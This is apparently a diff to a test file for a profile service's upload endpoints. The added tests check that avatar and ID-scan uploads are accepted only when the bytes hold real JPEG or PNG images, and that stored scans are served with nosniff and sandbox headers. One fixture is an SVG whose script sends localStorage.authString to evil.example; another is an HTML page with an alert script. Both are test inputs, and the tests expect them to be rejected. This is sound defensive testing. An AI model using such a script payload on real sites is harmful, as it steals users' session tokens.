@@ -30,6 +30,18 @@ function uploadAvatar(
 }
 
 const JPEG = new Uint8Array([0xff, 0xd8, 0xff, 0xe0, 1, 2, 3, 0xff, 0xd9]);
+const PNG = new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 13, 0x49, 0x48]);
+const bytesOf = (text: string) => new TextEncoder().encode(text);
+/** A drawing that runs script when it is opened as a page of its own. */
+const SCRIPTED_SVG = bytesOf(
+  '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//evil.example/?" + localStorage.authString)</script></svg>',
+);
+/** The first bytes of a JPEG, then as many more as `size` asks. */
+function jpegOf(size: number): Uint8Array<ArrayBuffer> {
+  const bytes = new Uint8Array(size);
+  bytes.set(JPEG.subarray(0, 4));
+  return bytes;
+}
 
 describe("the profile save", () => {
   it("takes the name and nickname from a query of every profile key, repeated ones included", async () => {
@@ -86,9 +98,11 @@ describe("the avatar", () => {
   });
 
   it.each([
-    ["a GIF", new Uint8Array(10), "a.gif", "image/gif", 415],
-    ["a picture over 5 MiB", new Uint8Array(5_242_881), "big.jpg", "image/jpeg", 413],
-    ["a picture of exactly 5 MiB", new Uint8Array(5_242_880), "max.jpg", "image/jpeg", 200],
+    ["a GIF", bytesOf("GIF89a\x01\x00\x01\x00"), "a.gif", "image/gif", 415],
+    ["a drawing with a script, declared a JPEG", SCRIPTED_SVG, "me.jpg", "image/jpeg", 415],
+    ["a PNG declared as anything", PNG, "me", "application/octet-stream", 200],
+    ["a picture over 5 MiB", jpegOf(5_242_881), "big.jpg", "image/jpeg", 413],
+    ["a picture of exactly 5 MiB", jpegOf(5_242_880), "max.jpg", "image/jpeg", 200],
   ])("answers %s with %i", async (_name, bytes, name, type, status) => {
     expect((await uploadAvatar("1001", bytes, name, type)).status).toBe(status);
   });
@@ -107,12 +121,12 @@ describe("the avatar", () => {
 function upload(
   userId: string,
   fields: Record<string, string>,
-  files: Record<string, [string, string]> = {},
+  files: Record<string, [string, string, Uint8Array<ArrayBuffer>?]> = {},
 ) {
   const form = new FormData();
   for (const [name, value] of Object.entries(fields)) form.append(name, value);
-  for (const [name, [fileName, type]] of Object.entries(files))
-    form.append(name, new Blob([JPEG], { type }), fileName);
+  for (const [name, [fileName, type, bytes = JPEG]] of Object.entries(files))
+    form.append(name, new Blob([bytes], { type }), fileName);
   return fetch(`${standin.url}loaddocmp?qxUserId=${userId}`, { method: "POST", body: form }).then((r) =>
     r.json(),
   );
@@ -146,9 +160,10 @@ describe("the identity documents", () => {
     const after = await profile("1001");
     expect(after).toMatchObject({ resident: "a1", INN: "900101300999", docScan: before.docScan });
     expect(after.docScanBack).not.toBe(before.docScanBack);
+    // Kept as the picture its bytes hold, whatever it was declared.
     const back = await fetch(String(after.docScanBack));
     expect([back.headers.get("content-type"), new Uint8Array(await back.arrayBuffer())]).toEqual([
-      "image/gif",
+      "image/jpeg",
       JPEG,
     ]);
     expect((await fetch(String(after.docScanBack).replace("qxUserId=1001", "qxUserId=1002"))).status).toBe(
@@ -169,6 +184,42 @@ describe("the identity documents", () => {
   ])("refuses %s", async (_name, fields, msg) => {
     expect(await upload("1001", fields)).toEqual({ status: "ERROR", msg });
     expect((await profile("1001")).INN).toBe("900101300112");
+  });
+
+  it.each([
+    ["a drawing with a script", SCRIPTED_SVG, "scan.svg", "image/svg+xml"],
+    ["a drawing with a script, declared a PNG", SCRIPTED_SVG, "scan.png", "image/png"],
+    [
+      "a page, declared a JPEG",
+      bytesOf("<!doctype html><script>alert(1)</script>"),
+      "scan.jpg",
+      "image/jpeg",
+    ],
+    ["a GIF", bytesOf("GIF89a\x01\x00\x01\x00"), "scan.gif", "image/gif"],
+  ])("refuses a scan that is %s, and keeps the one on file", async (_name, bytes, fileName, type) => {
+    const before = await profile("1001");
+    expect(
+      await upload(
+        "1001",
+        { qxDocType: "a1", qxINN: "900101300112" },
+        { qxScanFile: [fileName, type, bytes] },
+      ),
+    ).toEqual({ status: "ERROR", msg: "Поддерживаются только фото в формате JPEG или PNG" });
+    expect((await profile("1001")).docScan).toBe(before.docScan);
+  });
+
+  it("serves a scan back only as the picture it is, inert", async () => {
+    expect(
+      await upload("1001", { qxDocType: "a1", qxINN: "900101300112" }, { qxScanFile: ["scan", "", PNG] }),
+    ).toEqual({ status: "OK" });
+    const scan = await fetch(String((await profile("1001")).docScan));
+    expect(new Uint8Array(await scan.arrayBuffer())).toEqual(PNG);
+    expect(Object.fromEntries(scan.headers)).toMatchObject({
+      "content-type": "image/png",
+      "x-content-type-options": "nosniff",
+      "content-security-policy": expect.stringMatching(/^sandbox; default-src 'none'(;|$)/),
+    });
+    expect(scan.headers.get("content-disposition")).toBeNull();
   });
 
   it("takes a new kind with all its pictures and tells the handshake the documents are in", async () => {
